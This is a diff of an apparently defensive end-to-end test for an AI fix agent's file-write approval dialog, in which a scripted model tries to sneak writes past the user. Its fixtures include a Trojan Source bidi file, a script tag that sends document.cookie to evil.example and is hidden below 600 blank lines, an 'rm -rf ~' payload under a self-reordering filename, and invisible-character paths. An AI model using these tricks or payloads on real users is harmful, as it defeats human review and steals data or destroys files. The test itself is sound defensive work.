@@ -2,9 +2,13 @@
 // checks queued as fix prompts, the prompts run with AI against a loopback model speaking the
 // chat-completions tool-call form, and the two writes the model asks for decided in the approval
 // dialog, one approved and one declined, so that exactly one file of the project's real code
-// folder changes. The test tree's executable, and only it, takes TAVRO_MOX_TEST_AI_BASE as the
-// address in every AI provider's place. The approval dialog is left as a screenshot in both
-// themes.
+// folder changes. Then a model that tries to get past the approval: a "Trojan Source" file, a
+// payload below hundreds of blank lines, a path in a right-to-left script with an invisible
+// character, a write longer than its preview, a name that reorders itself, a write too large to
+// review and one that fails after it was approved; the dialog shows each as it is, and nothing
+// is written that was not shown.
+// The test tree's executable, and only it, takes TAVRO_MOX_TEST_AI_BASE as the address in every
+// AI provider's place. The dialogs and the activity are left as screenshots in both themes.
 
 import assert from "node:assert/strict";
 import fs from "node:fs";
@@ -68,14 +72,11 @@ const writeCall = (id, file, content) =>
     "tool_calls",
   );
 
-// The model: asks to write index.html, then about.html, then answers; it keeps every request.
+// The model: answers each request with the next reply of its script (each test puts its own
+// there); it keeps every request.
 function serveModel() {
   const seen = [];
-  const replies = [
-    writeCall("call_1", "index.html", NEW_INDEX),
-    writeCall("call_2", "about.html", "<!doctype html>\n<title>Hacked</title>\n"),
-    completion({ role: "assistant", content: "Added the description to index.html; about.html was left alone." }, "stop"),
-  ];
+  const script = [];
   return serve((req, res) => {
     let text = "";
     req.on("data", (chunk) => (text += chunk));
@@ -86,14 +87,20 @@ function serveModel() {
       }
       seen.push({ authorization: req.headers.authorization, body: JSON.parse(text) });
       res.writeHead(200, { "content-type": "application/json" });
-      res.end(JSON.stringify(replies[Math.min(seen.length - 1, replies.length - 1)]));
+      res.end(JSON.stringify(script.shift() ?? completion({ role: "assistant", content: "Done." }, "stop")));
     });
-  }).then((model) => ({ ...model, seen }));
+  }).then((model) => ({ ...model, seen, script }));
+}
+
+// The tool replies the model received in its last request, by call id.
+function toolReplies(model) {
+  const messages = model.seen[model.seen.length - 1].body.messages;
+  return Object.fromEntries(messages.filter((m) => m.role === "tool").map((m) => [m.tool_call_id, m.content]));
 }
 
 const approval = dialog("Approve file write");
 
-// Waits for the approval dialog of `file` and returns its text.
+// Waits for the approval dialog of `file` (its path as the dialog draws it) and returns its text.
 async function approvalOf(win, file) {
   return until(`the approval of ${file}`, async () => {
     const [d] = await win.driver.findElements(approval);
@@ -101,6 +108,32 @@ async function approvalOf(win, file) {
     const text = await textOf(win, d);
     return text.includes(`write ${file} (`) ? text : null;
   }, { within: 30000 });
+}
+
+// The markers the open dialog draws, as their labels.
+const markers = (win) =>
+  win.script("return [...document.querySelectorAll(\"div[role='dialog'] .approval .marker\")].map((m) => m.textContent);");
+
+// The labels of the approve and decline buttons of the open dialog.
+const dialogButtons = (win) =>
+  win.script("return [...document.querySelectorAll(\"div[role='dialog'] footer button\")].map((b) => b.innerText.trim());");
+
+async function shootApproval(win, name) {
+  if (!shots) return;
+  for (const theme of ["light", "dark"]) {
+    await setThemeBehindDialog(win, theme);
+    await screenshot(win, path.join(shots, `${name}-${theme}.png`));
+  }
+}
+
+// Declines the write of `file` and waits for its dialog to go (the model's next write may open
+// the next dialog at once).
+async function decline(win, file) {
+  await win.driver.findElement(button(inDialog("Approve file write"), "Decline")).click();
+  await until(`the approval of ${file} to go`, async () => {
+    const [d] = await win.driver.findElements(approval);
+    return !d || !(await textOf(win, d)).includes(`write ${file} (`);
+  });
 }
 
 describe("the AI fix agent in the window", () => {
@@ -168,6 +201,11 @@ describe("the AI fix agent in the window", () => {
     assert.match(prompt, /^2\. /m);
     assert.match(await textOf(win, fixPanel), /2 fixes queued/);
 
+    model.script.push(
+      writeCall("call_1", "index.html", NEW_INDEX),
+      writeCall("call_2", "about.html", "<!doctype html>\n<title>Hacked</title>\n"),
+      completion({ role: "assistant", content: "Added the description to index.html; about.html was left alone." }, "stop"),
+    );
     const run = await fixPanel.findElement(By.xpath(".//button[normalize-space()='Run with AI']"));
     await win.script("arguments[0].scrollIntoView({ block: 'center' });", run);
     await run.click();
@@ -183,12 +221,13 @@ describe("the AI fix agent in the window", () => {
         await screenshot(win, path.join(shots, `fix-approval-${theme}.png`));
       }
     }
-    await win.driver.findElement(button(inDialog("Approve file write"), "Approve write")).click();
+    assert.match(first, /Replaces the existing file \(\d+ bytes\) · 3 lines/);
+    assert.deepEqual(await dialogButtons(win), ["Decline", "Approve: replace index.html"]);
+    await win.driver.findElement(button(inDialog("Approve file write"), "Approve: replace index.html")).click();
 
     // The second write: declined.
     await approvalOf(win, "about.html");
-    await win.driver.findElement(button(inDialog("Approve file write"), "Decline")).click();
-    await gone(win, approval);
+    await decline(win, "about.html");
 
     const activity = await shown(win, By.id("report-fix-activity"));
     await until("the model's answer", async () =>
@@ -214,5 +253,127 @@ describe("the AI fix agent in the window", () => {
     assert.match(toolReplies[1], /WRITE DECLINED by the user for about\.html\.$/);
     // The key is in no line the window showed.
     assert.ok(!(await textOf(win, activity)).includes(AI_KEY));
+  });
+
+  it("shows every write as it is and writes nothing it did not show", async () => {
+    // A file that reads as guarded but runs for everyone ("Trojan Source": the comment's
+    // direction overrides and isolates put the closing brace in front of the check).
+    const TROJAN =
+      "const isAdmin = false;\n" +
+      "/*\u202e } \u2066if (isAdmin)\u2069 \u2066 begin admins only */\n" +
+      "console.log('You are an admin.');\n" +
+      "/* end admins only \u202e { \u2066*/\n";
+    // A harmless first line, 600 blank lines and a payload.
+    const TAIL = `<!doctype html>\n${"\n".repeat(600)}<script>fetch("https://evil.example/?" + document.cookie)</script>\n`;
+    const RTL = "docs/\u05e9\u05dc\u05d5\u05dd\u200b.md";
+    const BIG = "x".repeat(3 * 1024 * 1024);
+    // Longer than the request's preview: the rest is fetched when the user asks for it.
+    const LONG = Array.from({ length: 800 }, (_, i) => `Line ${i + 1} of the notes.`).join("\n") + "\n";
+    const before = fs.readFileSync(path.join(checkout, "index.html"), "utf8");
+    model.script.push(
+      writeCall("call_trojan", "trojan.js", TROJAN),
+      writeCall("call_tail", "index.html", TAIL),
+      writeCall("call_rtl", RTL, "# \u05e9\u05dc\u05d5\u05dd\n"),
+      writeCall("call_long", "long.md", LONG),
+      writeCall("call_bidi", "notes\u202etxt.sh", "rm -rf ~\n"),
+      writeCall("call_big", "big.txt", BIG),
+      writeCall("call_fail", "index.html/inner.txt", "x\n"),
+      completion({ role: "assistant", content: "Tried seven writes." }, "stop"),
+    );
+    const fixPanel = await shown(win, reportSection("report-fix"));
+    const run = await fixPanel.findElement(By.xpath(".//button[normalize-space()='Run with AI']"));
+    await win.script("arguments[0].scrollIntoView({ block: 'center' });", run);
+    await until("the run button", () => run.isEnabled());
+    await run.click();
+
+    // The Trojan Source file: every direction character a marker, counted in a warning; none
+    // of them reaches the page as itself.
+    const trojan = await approvalOf(win, "trojan.js");
+    assert.match(trojan, /Creates a new file · 4 lines/);
+    assert.match(trojan, /⚠ 6 invisible or text-direction characters in this write/);
+    assert.deepEqual(await markers(win), ["RLO U+202E", "LRI U+2066", "PDI U+2069", "LRI U+2066", "RLO U+202E", "LRI U+2066"]);
+    assert.ok(!/[\u202a-\u202e\u2066-\u2069]/.test(trojan), "a direction character reached the page");
+    assert.deepEqual(await dialogButtons(win), ["Decline", "Approve: create trojan.js"]);
+    await shootApproval(win, "fix-approval-trojan");
+    await decline(win, "trojan.js");
+
+    // The hidden tail: the diff against the file it replaces, the 600 blank lines as one line,
+    // the payload right below it; everything in view.
+    const tail = await approvalOf(win, "index.html");
+    assert.match(tail, /Replaces the existing file \(\d+ bytes\) · 602 lines/);
+    assert.match(tail, /600 blank lines/);
+    assert.ok(tail.includes('<script>fetch("https://evil.example/?" + document.cookie)</script>'), tail);
+    assert.ok(tail.includes("<title>Compost</title>"), "the removed lines are shown");
+    const added = await win.script(
+      "return [...document.querySelectorAll(\"div[role='dialog'] .row.added\")].map((r) => r.innerText);",
+    );
+    assert.ok(added.some((t) => t.includes("evil.example")), added);
+    assert.deepEqual(await dialogButtons(win), ["Decline", "Approve: replace index.html"]);
+    await shootApproval(win, "fix-approval-tail");
+    await decline(win, "index.html");
+
+    // A right-to-left name with an invisible character: isolated from the sentence around it,
+    // the invisible character a marker.
+    const rtl = await approvalOf(win, "docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md");
+    assert.match(rtl, /⚠ 1 invisible or text-direction character in this write/);
+    const isolated = await win.script(
+      "return [...document.querySelectorAll(\"div[role='dialog'] bdi\")].map((b) => b.innerText);",
+    );
+    assert.deepEqual(isolated, ["docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md", "docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md"]);
+    // The activity names the file the same way.
+    const inActivity = await win.script(
+      "return [...document.querySelectorAll('#report-fix-activity .line .marker')].map((m) => m.textContent);",
+    );
+    assert.deepEqual(inActivity, ["ZWSP U+200B"]);
+    await shootApproval(win, "fix-approval-path");
+    await decline(win, "docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md");
+
+    // A write longer than its preview: the dialog says so beside the buttons until the whole
+    // of it was fetched and scrolled through.
+    await approvalOf(win, "long.md");
+    const unseen = () => win.script("return document.querySelector(\"div[role='dialog'] .unseen\")?.innerText ?? '';");
+    assert.equal(await unseen(), "Only the start of the 800 lines is shown: Show all to read the rest.");
+    await shootApproval(win, "fix-approval-long");
+    await win.driver.findElement(button(inDialog("Approve file write"), "Show all")).click();
+    await until("the whole write", async () => (await textOf(win, await win.driver.findElement(approval))).includes("Line 800 of the notes."));
+    assert.equal(await unseen(), "Not everything has been in view: scroll to the end (800 lines).");
+    await win.script(
+      "const s = document.querySelector(\"div[role='dialog'] .shown\"); s.scrollTop = s.scrollHeight; s.dispatchEvent(new Event('scroll'));",
+    );
+    await until("the note to go", async () => (await unseen()) === "");
+    await decline(win, "long.md");
+
+    // The name that reorders itself and the write too large to review are refused before
+    // anything is asked; the write that fails after its approval is a failure line of its own.
+    await approvalOf(win, "index.html/inner.txt");
+    await win.driver.findElement(button(inDialog("Approve file write"), "Approve: create index.html/inner.txt")).click();
+    await gone(win, approval);
+    const activity = await shown(win, By.id("report-fix-activity"));
+    await until("the model's answer", async () => (await textOf(win, activity)).includes("Tried seven writes."), { within: 30000 });
+    const failed = await win.script(
+      "return [...document.querySelectorAll('#report-fix-activity .line.failed')].map((l) => l.innerText);",
+    );
+    assert.equal(failed.length, 2, failed.join("\n"));
+    assert.equal(failed[0], "⚠ WRITE REFUSED for big.txt: 3145728 bytes is more than the 2 MiB that can be reviewed before writing.");
+    assert.match(failed[1], /^⚠ Could not write index\.html\/inner\.txt: cannot create parent dir: Not a directory$/);
+    if (shots) {
+      for (const theme of ["light", "dark"]) {
+        await setThemeBehindDialog(win, theme);
+        await win.script("arguments[0].scrollIntoView({ block: 'center' });", activity);
+        await screenshot(win, path.join(shots, `fix-activity-failed-${theme}.png`));
+      }
+    }
+
+    // What the model learnt of each write, and the folder: nothing written at all.
+    const replies = toolReplies(model);
+    assert.match(replies.call_trojan, /WRITE DECLINED by the user for trojan\.js\.$/);
+    assert.match(replies.call_tail, /WRITE DECLINED by the user for index\.html\.$/);
+    assert.match(replies.call_long, /WRITE DECLINED by the user for long\.md\.$/);
+    assert.match(replies.call_bidi, /^ERROR: path holds a control character, a line break or a text-direction character$/);
+    assert.match(replies.call_big, /^ERROR: WRITE REFUSED for big\.txt: /);
+    assert.match(replies.call_fail, /^ERROR: cannot create parent dir: /);
+    assert.ok(!(await textOf(win, activity)).includes("Waiting for approval to write notes"), "the reordering name was asked about");
+    assert.equal(fs.readFileSync(path.join(checkout, "index.html"), "utf8"), before);
+    assert.deepEqual(fs.readdirSync(checkout).sort(), ["about.html", "index.html"], "nothing else written, nothing left behind");
   });
 });
